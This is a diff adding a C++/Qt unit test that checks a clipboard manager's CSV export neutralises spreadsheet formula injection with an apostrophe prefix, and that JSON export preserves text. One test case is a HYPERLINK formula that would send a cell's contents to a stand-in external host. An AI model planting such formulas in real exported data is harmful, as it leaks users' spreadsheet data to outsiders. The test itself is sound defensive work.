@@ -79,6 +79,43 @@ TEST(ExportWriters, CSVIsExactAndQuotesContentAndTags)
     EXPECT_EQ(ExportImportManager::csvText({}), QByteArray("ID,Type,Content,Timestamp,Pinned,Tags\n"));
 }
 
+TEST(ExportWriters, CSVCellsASpreadsheetWouldRunStayTextAndJSONKeepsThem)
+{
+    // A cell starting with any of these is a formula to a spreadsheet; the apostrophe makes it text.
+    const struct {
+        QString text;
+        QString cell;
+    } cases[] = {
+        {QStringLiteral("=HYPERLINK(\"https://x.example/?\"&A1,\"open\")"),
+         QStringLiteral("\"'=HYPERLINK(\"\"https://x.example/?\"\"&A1,\"\"open\"\")\"")},
+        {QStringLiteral("+1+2"), QStringLiteral("\"'+1+2\"")},
+        {QStringLiteral("-2+3"), QStringLiteral("\"'-2+3\"")},
+        {QStringLiteral("@SUM(A1)"), QStringLiteral("\"'@SUM(A1)\"")},
+        {QStringLiteral("\t=1"), QStringLiteral("\"'\t=1\"")},
+        {QStringLiteral("\r=1"), QStringLiteral("\"'\r=1\"")},
+        {QStringLiteral("a=b"), QStringLiteral("\"a=b\"")},
+        {QStringLiteral(" =1"), QStringLiteral("\" =1\"")},
+        {QString(), QStringLiteral("\"\"")},
+    };
+    for (const auto& c : cases) {
+        auto copied = item(c.text, QStringLiteral("text"), {c.text});
+        const QString row = QString::fromUtf8(ExportImportManager::csvText({copied})).section(QLatin1Char('\n'), 1);
+        EXPECT_TRUE(row.section(QLatin1Char(','), 2).startsWith(c.cell + QLatin1Char(','))) << "content: " << row.toStdString();
+        EXPECT_TRUE(row.endsWith(QLatin1Char(',') + c.cell + QLatin1Char('\n'))) << "tags: " << row.toStdString();
+    }
+
+    // The JSON export is read back, never run: it keeps the text as it is.
+    Stores stores;
+    QTemporaryDir out;
+    ExportImportManager manager = stores.manager(out.path());
+    const auto written = manager.exportAs(ExportFormat::json, {item(cases[0].text, QStringLiteral("text"))},
+                                          QStringLiteral("formula"));
+    ASSERT_TRUE(written.ok());
+    const auto readBack = manager.importClipboardHistory(*written.value);
+    ASSERT_TRUE(readBack.ok());
+    EXPECT_EQ(readBack.value->items().front().content, cases[0].text);
+}
+
 TEST(ExportWriters, TextMarkdownAndHTMLLayouts)
 {
     const QLocale locale(QLocale::English, QLocale::UnitedStates);
